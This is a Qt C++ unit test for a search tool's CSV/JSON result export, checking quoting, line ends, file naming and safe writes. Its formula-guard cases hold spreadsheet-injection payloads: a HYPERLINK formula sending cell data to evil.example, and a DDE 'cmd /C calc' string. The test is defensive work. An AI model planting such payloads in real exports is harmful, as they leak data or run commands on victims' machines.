/*
 * Checks that result rows are exported to CSV, JSON and files correctly. Every CSV is read back
 * through the strict ReadCsv, so a stray quote or a bad line end fails the test instead of
 * slipping through. Rows come from twoRows and are compared cell by cell through cellsOf. Two CSV
 * flavours are checked: the default, which starts with the byte order mark and puts an apostrophe
 * before cells a spreadsheet would evaluate, and kForScripts, which keeps every text exactly. File
 * tests write into a QTemporaryDir and check that a failed write leaves earlier files and folders
 * as they were.
 */
#include "CsvReader.h"
#include "TestData.h"
#include "results/ResultsExport.h"

#include <QBuffer>
#include <QDir>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QTest>

#include <optional>

#include <unistd.h>

using namespace Qt::StringLiterals;

using namespace sarnivo;

using sarnivo::test::ReadCsv;
using Records = sarnivo::test::CsvRecords;
using sarnivo::test::ReadFileBytes;
using sarnivo::test::WriteFileBytes;

namespace {

// The prefix the default CSV must start with and the script CSV must not; it is sliced off before
// the rest is parsed.
const QByteArray kBom = "\xef\xbb\xbf"_ba;
// With both flags false, ExportCsv writes neither the leading mark nor the apostrophe guard, as
// the checks below expect.
const CsvOptions kForScripts{false, false};

// The first row fills every field, and its link and target already hold a comma and quotes, so
// quoting is tested whatever the title is; the second row holds only a title.
ExportRows twoRows(const QString& title)
{
    // The second row has no link, so no number, and nothing else.
    return {{u"1"_s,
             {title, u"http://pan.example/s/1?a=1,2"_s, u"https://example.org/\"x\""_s, u"1.5 GB"_s,
              u"2024-03-01"_s},
             u"有效"_s},
            {QString(), {u"第二行"_s, QString()}, QString()}};
}

// Lists a row as seven strings in the export's column order: number, title, link, target, size,
// date, state; CSV records and JSON keys are compared against it by index.
QStringList cellsOf(const ExportRow& row)
{
    const SearchResult& r = row.result;
    return {row.number, r.title, r.link, r.target, r.size, r.date, row.state};
}

} // namespace

class TestResultsExport : public QObject
{
    Q_OBJECT

private slots:
    void testReader_refusesWhatIsNotCsv_data();
    void testReader_refusesWhatIsNotCsv();
    void titles_readBackFromCsvAndJson_data();
    void titles_readBackFromCsvAndJson();
    void csv_bytesAsSpreadsheetsAndScriptsTakeThem();
    void json_holdsEveryFieldAsText();
    void rowWriter_writesWhatTheWholeExportWrites();
    void rowWriter_failedDevice_saysSo();
    void targetFor_followsTheEnding_data();
    void targetFor_followsTheEnding();
    void writeFile_replacesTheFileWhole();
    void writeFile_thatCannotBeWritten_leavesEverythingAsItWas();
};

// Each case breaks one rule the writer keeps: CR LF after every record, quotes only around a whole
// field and doubled inside it, and a closed last line.
void TestResultsExport::testReader_refusesWhatIsNotCsv_data()
{
    // The reader must not pass what the writer gets wrong.
    QTest::addColumn<QString>("text");
    QTest::newRow("bare line feed") << u"a,b\n"_s;
    QTest::newRow("bare carriage return") << u"a\rb\r\n"_s;
    QTest::newRow("quote inside a field") << u"a\"b\r\n"_s;
    QTest::newRow("quote not doubled") << u"\"a\"b\"\r\n"_s;
    QTest::newRow("quote left open") << u"\"a\r\n"_s;
    QTest::newRow("no line end") << u"a,b"_s;
}

void TestResultsExport::testReader_refusesWhatIsNotCsv()
{
    QFETCH(QString, text);
    QVERIFY(!ReadCsv(text));
    // The reader must still accept good CSV: a quoted field holding CR LF and doubled quotes, then
    // an empty last field. This shows the refusals above are not a reader that refuses everything.
    const Records good = {{u"a"_s, u"b\r\n\"c\""_s, QString()}};
    QCOMPARE(ReadCsv(u"a,\"b\r\n\"\"c\"\"\",\r\n"_s), good);
}

void TestResultsExport::titles_readBackFromCsvAndJson_data()
{
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("inSpreadsheetCsv"); // the cell with the formula guard

    // Titles that must come back unchanged in every format, so both columns hold the same text.
    const auto same = [](const char* name, const QString& title) {
        QTest::newRow(name) << title << title;
    };
    same("Chinese", u"流浪地球2 4K 国语中字"_s);
    same("comma", u"电影, 下载"_s);
    same("full-width comma", u"电影，下载"_s);
    same("quotes", u"他说\"好\"和\"\""_s);
    same("only a quote", u"\""_s);
    same("line feed", u"第一行\n第二行"_s);
    same("carriage return", u"第一行\r第二行"_s);
    same("CR LF", u"第一行\r\n第二行\r\n"_s);
    same("tab", u"a\tb"_s);
    same("all at once", u"\"a\",\r\nb\t\"\","_s);
    same("empty", QString());
    // An apostrophe that is already first gets no second one.
    same("an apostrophe first", u"'引号"_s);
    same("equals inside", u"a=b"_s);
    // A minus alone is left as it is, while "-2+3" below is guarded; a space before the equals
    // sign also leaves the cell alone.
    same("a lone minus", u"-"_s);
    same("a space before equals", u" =1"_s);
    // Spreadsheets would run these: the file the window writes defuses them.
    const auto guarded = [](const char* name, const QString& title) {
        // The default CSV must show these titles with one apostrophe before them; JSON and the
        // script CSV keep them raw.
        QTest::newRow(name) << title << u'\'' + title;
    };
    guarded("leading equals", u"=HYPERLINK(\"http://evil.example/?\"&A1,\"点我\")"_s);
    guarded("leading plus", u"+1+cmd|' /C calc'!A0"_s);
    guarded("leading minus", u"-2+3"_s);
    guarded("leading at", u"@SUM(A1:A9)"_s);
    guarded("leading tab", u"\t=1"_s);
    guarded("leading line feed", u"\n=1"_s);
    // Only the first character decides: "==" gets a single apostrophe, not one per sign.
    guarded("a lone equals sign twice", u"=="_s);
}

void TestResultsExport::titles_readBackFromCsvAndJson()
{
    QFETCH(QString, title);
    QFETCH(QString, inSpreadsheetCsv);

    const ExportRows rows = twoRows(title);
    const QStringList header = ExportColumnCaptions();

    // The window's file: byte order mark, guarded cells.
    const QByteArray csv = ExportCsv(rows);
    QVERIFY(csv.startsWith(kBom));
    // ReadCsv gives an empty optional on malformed text, so a set result proves the bytes are
    // strict CSV.
    const std::optional<Records> read = ReadCsv(QString::fromUtf8(csv.sliced(kBom.size())));
    QVERIFY(read);
    // Header plus two records: a CR, LF or CR LF in a title must stay inside its quoted field and
    // must not split the record.
    QCOMPARE(read->size(), 3);
    QCOMPARE(read->at(0), header);
    QStringList first = cellsOf(rows.at(0));
    // Only the title cell (index 1) of the first row may differ from the raw row; the second row's
    // plain title must match exactly.
    first[1] = inSpreadsheetCsv;
    QCOMPARE(read->at(1), first);
    QCOMPARE(read->at(2), cellsOf(rows.at(1)));

    // For scripts: every text exactly.
    const QByteArray plain = ExportCsv(rows, kForScripts);
    // The script flavour has no mark, so it is parsed whole and must equal the raw cells, guard
    // triggers included.
    QVERIFY(!plain.startsWith(kBom));
    QCOMPARE(ReadCsv(QString::fromUtf8(plain)),
             Records({header, cellsOf(rows.at(0)), cellsOf(rows.at(1))}));

    QJsonParseError error;
    const QJsonDocument json = QJsonDocument::fromJson(ExportJson(rows), &error);
    QCOMPARE(error.error, QJsonParseError::NoError);
    QVERIFY(json.isArray());
    QCOMPARE(json.array().size(), 2);
    // JSON keeps the raw title, guard or not, and the second row's title comes through even though
    // its other fields are empty.
    QCOMPARE(json.array().at(0).toObject().value(u"title"_s).toString(), title);
    QCOMPARE(json.array().at(1).toObject().value(u"title"_s).toString(), u"第二行"_s);
}

void TestResultsExport::csv_bytesAsSpreadsheetsAndScriptsTakeThem()
{
    // A title with quotes and a comma, an empty target, and a size of "+5", which only the default
    // CSV guards.
    const ExportRows rows = {
        {u"7"_s, {u"a \"b\", c"_s, u"http://x/"_s, QString(), u"+5"_s, u"-"_s}, u"已失效"_s},
    };
    // Quotes only where a field needs them; CR LF after every line.
    QCOMPARE(ExportCsv(rows), kBom
                                  + u"序号,资源名称,链接,目标,大小,日期,状态\r\n"
                                    u"7,\"a \"\"b\"\", c\",http://x/,,'+5,-,已失效\r\n"_s.toUtf8());
    // The same bytes without the mark, and "+5" is left bare; the "-" date stays unguarded in both
    // flavours.
    QCOMPARE(ExportCsv(rows, kForScripts),
             u"序号,资源名称,链接,目标,大小,日期,状态\r\n"
             u"7,\"a \"\"b\"\", c\",http://x/,,+5,-,已失效\r\n"_s.toUtf8());
    // No rows: the header alone.
    QCOMPARE(ExportCsv({}), kBom + u"序号,资源名称,链接,目标,大小,日期,状态\r\n"_s.toUtf8());
}

void TestResultsExport::json_holdsEveryFieldAsText()
{
    // "=1" would be guarded in the CSV; the JSON must still hold it raw.
    const ExportRows rows = twoRows(u"=1"_s);
    const QJsonArray array = QJsonDocument::fromJson(ExportJson(rows)).array();
    QCOMPARE(array.size(), 2);
    const QStringList keys = {u"number"_s, u"title"_s, u"link"_s, u"target"_s,
                              u"size"_s,   u"date"_s,  u"state"_s};
    for (qsizetype i = 0; i < rows.size(); ++i) {
        const QJsonObject object = array.at(i).toObject();
        // Exactly seven keys per object, so empty fields are present as keys and nothing extra is
        // added.
        QCOMPARE(object.size(), keys.size());
        const QStringList cells = cellsOf(rows.at(i));
        for (qsizetype k = 0; k < keys.size(); ++k) {
            // Every field, empty or not, must be a JSON string; the key is printed if this fails.
            QVERIFY2(object.value(keys.at(k)).isString(), qPrintable(keys.at(k)));
            QCOMPARE(object.value(keys.at(k)).toString(), cells.at(k));
        }
    }
    // No rows give an empty array, not a missing or null document.
    QCOMPARE(QJsonDocument::fromJson(ExportJson({})).array(), QJsonArray());
}

void TestResultsExport::rowWriter_writesWhatTheWholeExportWrites()
{
    // The title mixes a guard trigger, a comma, quotes and a line feed; two copies of twoRows give
    // four rows, so rows without a link repeat.
    ExportRows rows = twoRows(u"=a,\"b\"\n"_s);
    rows += twoRows(u"第三"_s);
    // For both flavours, writing row by row must give the same bytes as the whole export with the
    // same options.
    for (const CsvOptions& options : {CsvOptions(), kForScripts}) {
        QBuffer out;
        QVERIFY(out.open(QIODevice::WriteOnly));
        CsvRowWriter writer(&out, options);
        QVERIFY(writer.ok());
        // Building the writer already writes what an export of no rows holds: the mark if any, and
        // the header.
        QCOMPARE(out.data(), ExportCsv({}, options));
        for (const ExportRow& row : std::as_const(rows))
            writer.write(row);
        QVERIFY(writer.ok());
        QCOMPARE(out.data(), ExportCsv(rows, options));
    }
}

void TestResultsExport::rowWriter_failedDevice_saysSo()
{
    QBuffer readOnly;
    QVERIFY(readOnly.open(QIODevice::ReadOnly));
    // The expected warning for writing to a read-only QBuffer is declared here, so it counts as
    // expected rather than as stray output.
    QTest::ignoreMessage(QtWarningMsg, "QIODevice::write (QBuffer): ReadOnly device");
    CsvRowWriter writer(&readOnly);
    // The header could not be written, so ok() is false straight after construction, and a later
    // write must not make it true again.
    QVERIFY(!writer.ok());
    writer.write(twoRows(u"a"_s).front());
    QVERIFY(!writer.ok());

    // A null device is refused as well.
    CsvRowWriter none(nullptr);
    QVERIFY(!none.ok());
}

void TestResultsExport::targetFor_followsTheEnding_data()
{
    // Only the file name's last ending decides the format, in any case; any other ending gets
    // ".csv" appended, and an empty choice stays empty.
    QTest::addColumn<QString>("chosen");
    QTest::addColumn<QString>("path");
    QTest::addColumn<bool>("json");

    QTest::newRow(".csv") << u"/d/结果.csv"_s << u"/d/结果.csv"_s << false;
    QTest::newRow(".CSV") << u"/d/a.CSV"_s << u"/d/a.CSV"_s << false;
    QTest::newRow(".json") << u"/d/a.json"_s << u"/d/a.json"_s << true;
    QTest::newRow(".JSON") << u"/d/a.JSON"_s << u"/d/a.JSON"_s << true;
    QTest::newRow(".Json") << u"/d/a.Json"_s << u"/d/a.Json"_s << true;
    QTest::newRow("no ending") << u"/d/结果"_s << u"/d/结果.csv"_s << false;
    QTest::newRow("another ending") << u"/d/a.txt"_s << u"/d/a.txt.csv"_s << false;
    QTest::newRow(".json not last") << u"/d/a.json.bak"_s << u"/d/a.json.bak.csv"_s << false;
    QTest::newRow("json without the dot") << u"/d/ajson"_s << u"/d/ajson.csv"_s << false;
    // A folder named ".json" does not count; only the file name is looked at.
    QTest::newRow("in a folder named .json") << u"/d.json/a"_s << u"/d.json/a.csv"_s << false;
    QTest::newRow("nothing chosen") << QString() << QString() << false;
}

void TestResultsExport::targetFor_followsTheEnding()
{
    QFETCH(QString, chosen);
    QFETCH(QString, path);
    QFETCH(bool, json);

    const ExportTarget target = ExportTargetFor(chosen);
    QCOMPARE(target.path, path);
    QCOMPARE(target.format == ExportFormat::Json, json);
}

void TestResultsExport::writeFile_replacesTheFileWhole()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const ExportRows rows = twoRows(u"标题, \"引号\"\n第二行"_s);

    // The name has no ending, so the target becomes 结果.csv in CSV.
    const ExportTarget csv = ExportTargetFor(dir.filePath(u"结果"_s));
    // A larger file already at the path: the byte comparison below would catch leftover bytes if
    // the export only overwrote its start.
    QVERIFY(WriteFileBytes(csv.path, QByteArray(100000, 'x')));
    QVERIFY(WriteExportFile(csv, rows));
    QCOMPARE(ReadFileBytes(dir.filePath(u"结果.csv"_s)), ExportCsv(rows));

    // An upper-case ending picks JSON and keeps the name as written.
    const ExportTarget json = ExportTargetFor(dir.filePath(u"结果.JSON"_s));
    QVERIFY(WriteExportFile(json, rows));
    const QJsonArray array = QJsonDocument::fromJson(ReadFileBytes(json.path)).array();
    QCOMPARE(array.size(), 2);
    QCOMPARE(array.at(0).toObject().value(u"title"_s).toString(), rows.at(0).result.title);

    // Hidden files are listed too: no temporary or backup file may be left beside the two exports.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden, QDir::Name),
             QStringList({u"结果.JSON"_s, u"结果.csv"_s}));
}

void TestResultsExport::writeFile_thatCannotBeWritten_leavesEverythingAsItWas()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const ExportRows rows = twoRows(u"a"_s);

    // An empty target fails without writing anything.
    QVERIFY(!WriteExportFile(ExportTargetFor(QString()), rows));
    QVERIFY(!WriteExportFile(ExportTargetFor(dir.filePath(u"missing/a.csv"_s)), rows));
    // A missing folder is not created on the way.
    QVERIFY(!QFileInfo::exists(dir.filePath(u"missing"_s)));
    QVERIFY(QDir(dir.path()).mkdir(u"folder.csv"_s));
    QVERIFY(!WriteExportFile(ExportTargetFor(dir.filePath(u"folder.csv"_s)), rows));
    // A folder that takes the file's name is neither replaced nor removed.
    QVERIFY(QFileInfo(dir.filePath(u"folder.csv"_s)).isDir());

    // An earlier export in a folder that became read-only stays whole.
    const QString earlier = dir.filePath(u"ro/a.csv"_s);
    QVERIFY(QDir(dir.path()).mkdir(u"ro"_s));
    QVERIFY(WriteFileBytes(earlier, "earlier"));
    // The owner may read and enter the folder but not write to it, so no file can be created in
    // it.
    QVERIFY(QFile::setPermissions(dir.filePath(u"ro"_s), QFile::ReadOwner | QFile::ExeOwner));
    // Gives write permission back on every exit, QSKIP included, so the temporary folder can be
    // deleted.
    const auto restore = qScopeGuard([&] {
        QFile::setPermissions(dir.filePath(u"ro"_s),
                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    });
    // A process that ignores permission bits would write anyway, and then the failure under test
    // cannot happen.
    if (::access(QFile::encodeName(dir.filePath(u"ro"_s)).constData(), W_OK) == 0)
        QSKIP("This process writes in read-only folders (running as root).");
    // The export fails, the earlier content stays intact, and no second file is left in the
    // folder.
    QVERIFY(!WriteExportFile(ExportTargetFor(earlier), rows));
    QCOMPARE(ReadFileBytes(earlier), "earlier"_ba);
    QCOMPARE(QDir(dir.filePath(u"ro"_s)).entryList(QDir::Files | QDir::Hidden),
             QStringList{u"a.csv"_s});
}

// Runs the tests without creating a GUI application object.
QTEST_GUILESS_MAIN(TestResultsExport)
#include "tst_resultsexport.moc"
